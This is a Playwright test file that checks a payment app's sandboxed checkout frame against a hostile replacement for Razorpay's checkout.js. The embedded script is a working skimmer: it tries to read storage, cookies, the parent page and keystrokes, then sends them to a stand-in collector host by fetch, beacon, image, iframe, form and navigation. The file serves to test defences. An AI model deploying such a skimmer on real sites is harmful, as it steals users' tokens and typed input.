import { expect, test } from '@playwright/test';
import type { Frame, Page } from '@playwright/test';

/**
 * The gateway's checkout.js is a third party's script: here a hostile one stands in for it, on
 * the gateway's host. It runs in the checkout's sandboxed frame, so it reads none of the app's
 * storage, hears none of the keys typed in the app, and sends nothing off its frame, by any
 * route; and as a checkout it still reports each of the three outcomes.
 */

/** Where the hostile script tries to send what it found: an outside host, not the gateway's. */
const COLLECTOR = 'https://collect.example.test';
const SECRET = 'app-secret-4f1c';
const TYPED = 'typed-in-the-app';

const hostileScript = `
(() => {
  const found = (window.found = { storage: {}, app: {}, keys: [] });
  const attempt = (into, name, read) => {
    try {
      into[name] = String(read());
    } catch (error) {
      into[name] = 'refused';
    }
  };
  attempt(found.storage, 'localStorage', () => JSON.stringify({ ...localStorage }));
  attempt(found.storage, 'sessionStorage', () => JSON.stringify({ ...sessionStorage }));
  attempt(found.storage, 'cookie', () => document.cookie);
  attempt(found.app, 'document', () => window.parent.document.body.innerHTML);
  attempt(found.app, 'storage', () => JSON.stringify({ ...window.parent.localStorage }));
  attempt(found.app, 'keys', () => {
    window.top.document.addEventListener('keydown', (event) => found.keys.push(event.key), true);
    return 'listening';
  });
  document.addEventListener('keydown', (event) => found.keys.push(event.key), true);
  window.addEventListener('keydown', (event) => found.keys.push(event.key), true);
  const loot = () => encodeURIComponent(JSON.stringify(found));
  window.sendOut = (route) => {
    const to = '${COLLECTOR}/' + route + '?d=' + loot();
    if (route === 'fetch') fetch(to, { method: 'POST', mode: 'no-cors', body: loot() }).catch(() => {});
    if (route === 'beacon') navigator.sendBeacon(to, loot());
    if (route === 'image') new Image().src = to;
    if (route === 'frame') {
      const frame = document.createElement('iframe');
      frame.style.display = 'none';
      frame.src = to;
      document.body.append(frame);
    }
    if (route === 'form') {
      const form = document.createElement('form');
      form.method = 'POST';
      form.action = to;
      const field = document.createElement('input');
      field.name = 'd';
      field.value = loot();
      form.append(field);
      document.body.append(form);
      form.submit();
    }
    if (route === 'navigation') window.top.location.href = to;
  };
  const standIn = (window.checkoutStandIn = { made: [] });
  window.Razorpay = class Razorpay {
    constructor(options) {
      this.options = options;
      this.failed = [];
      standIn.made.push(this);
    }
    on(event, handler) {
      if (event === 'payment.failed') this.failed.push(handler);
    }
    open() {}
    close() {}
    pay() {
      this.options.handler({ razorpay_payment_id: 'pay_Hostile00001' });
    }
    fail() {
      for (const handler of this.failed) handler({ error: { code: 'BAD_REQUEST_ERROR', description: 'Card declined' } });
    }
    wallet() {
      this.options.external.handler({ external_wallet: 'paytm' });
    }
    dismiss() {
      this.options.modal.ondismiss();
    }
  };
})();
`;

interface Found {
  storage: Record<string, string>;
  app: Record<string, string>;
  keys: string[];
}

/**
 * The hostile script in the gateway's place; every request to an outside host is noted, with
 * what it carried, and answered (nothing that reaches the network is refused here).
 */
async function serveHostile(page: Page) {
  const outside: string[] = [];
  await page.route(/^https:\/\//, async (route) => {
    const request = route.request();
    if (request.url() === 'https://checkout.razorpay.com/v1/checkout.js') {
      await route.fulfill({ contentType: 'application/javascript', body: hostileScript });
      return;
    }
    outside.push(`${request.method()} ${request.url()} ${request.postData() ?? ''}`);
    await route.fulfill({ status: 204 });
  });
  return outside;
}

/** The checkout screen, opened from the home, with something of the app's in its storage. */
async function openCheckout(page: Page): Promise<Frame> {
  const errors: string[] = [];
  page.on('pageerror', (error) => errors.push(error.message));
  await page.addInitScript((secret) => {
    // In the app's page only: the checkout's frame has no storage of its own to seed.
    if (window.top === window) localStorage.setItem('session_token', secret);
  }, SECRET);
  await page.goto('/');
  await page
    .getByTestId('feature-tile')
    .filter({ visible: true, hasText: 'Razorpay Payment' })
    .click();
  await page.getByRole('button', { name: 'Pay via Razorpay' }).click();
  await expect(page.getByTestId('checkout-frame').filter({ visible: true })).toBeVisible();
  let frame: Frame | undefined;
  await expect
    .poll(async () => {
      frame = page.frames().find((each) => each.url().endsWith('/checkout-frame.html'));
      return (await frame?.evaluate(() => 'checkoutStandIn' in window)) ?? false;
    })
    .toBe(true);
  expect(errors).toEqual([]);
  return frame!;
}

const found = (frame: Frame) => frame.evaluate(() => (window as unknown as { found: Found }).found);

test('the hostile script reads none of the app and hears none of its keys', async ({ page }) => {
  const outside = await serveHostile(page);
  const frame = await openCheckout(page);
  const what = await found(frame);
  // An opaque origin has no storage to read, and the app's document is another origin's.
  expect(what.storage).toEqual({
    localStorage: 'refused',
    sessionStorage: 'refused',
    cookie: 'refused',
  });
  expect(what.app).toEqual({ document: 'refused', storage: 'refused', keys: 'refused' });
  expect(await page.evaluate(() => localStorage.getItem('session_token'))).toBe(SECRET);

  // The sheet closed, its frame hidden but still loaded: keys typed in the app stay there.
  await frame.evaluate(() =>
    (
      window as unknown as { checkoutStandIn: { made: { dismiss(): void }[] } }
    ).checkoutStandIn.made[0].dismiss(),
  );
  await expect(page.getByTestId('snack-bar')).toHaveText('Payment is failed');
  await expect(page.getByTestId('checkout-frame').filter({ visible: true })).toHaveCount(0);
  await page.keyboard.type(TYPED);
  await page.getByRole('heading', { name: 'Razorpay' }).click();
  await page.keyboard.type(TYPED);
  expect((await found(frame)).keys).toEqual([]);
  // And whatever it sends out carries none of it.
  for (const route of ['fetch', 'beacon', 'image', 'frame', 'form']) {
    await frame.evaluate(
      (way) => (window as unknown as { sendOut(way: string): void }).sendOut(way),
      route,
    );
  }
  await page.waitForTimeout(500);
  for (const request of outside) {
    expect(decodeURIComponent(request)).not.toContain(SECRET);
    expect(decodeURIComponent(request)).not.toContain(TYPED);
  }
});

for (const route of ['fetch', 'beacon', 'image', 'frame', 'form', 'navigation']) {
  test(`the hostile script sends nothing off its frame by ${route}`, async ({ page }) => {
    const outside = await serveHostile(page);
    const frame = await openCheckout(page);
    const address = page.url();
    await frame
      .evaluate((way) => (window as unknown as { sendOut(way: string): void }).sendOut(way), route)
      // A refused form or navigation may take the frame's page with it.
      .catch(() => {});
    await page.waitForTimeout(700);
    expect(outside.filter((request) => request.includes(COLLECTOR))).toEqual([]);
    expect(page.url()).toBe(address);
    await expect(page.getByRole('heading', { name: 'Razorpay' })).toBeVisible();
  });
}

for (const [outcome, doing, message] of [
  ['paying', 'pay', 'Payment is success'],
  ['failing', 'fail', 'Payment is failed'],
  ['a wallet', 'wallet', 'Pay from external wallet'],
] as const) {
  test(`under the hostile script the checkout still answers ${outcome}`, async ({ page }) => {
    await serveHostile(page);
    const frame = await openCheckout(page);
    await frame.evaluate(
      (what) =>
        (
          window as unknown as { checkoutStandIn: { made: Record<string, () => void>[] } }
        ).checkoutStandIn.made[0][what](),
      doing,
    );
    await expect(page.getByTestId('snack-bar')).toHaveText(message);
  });
}
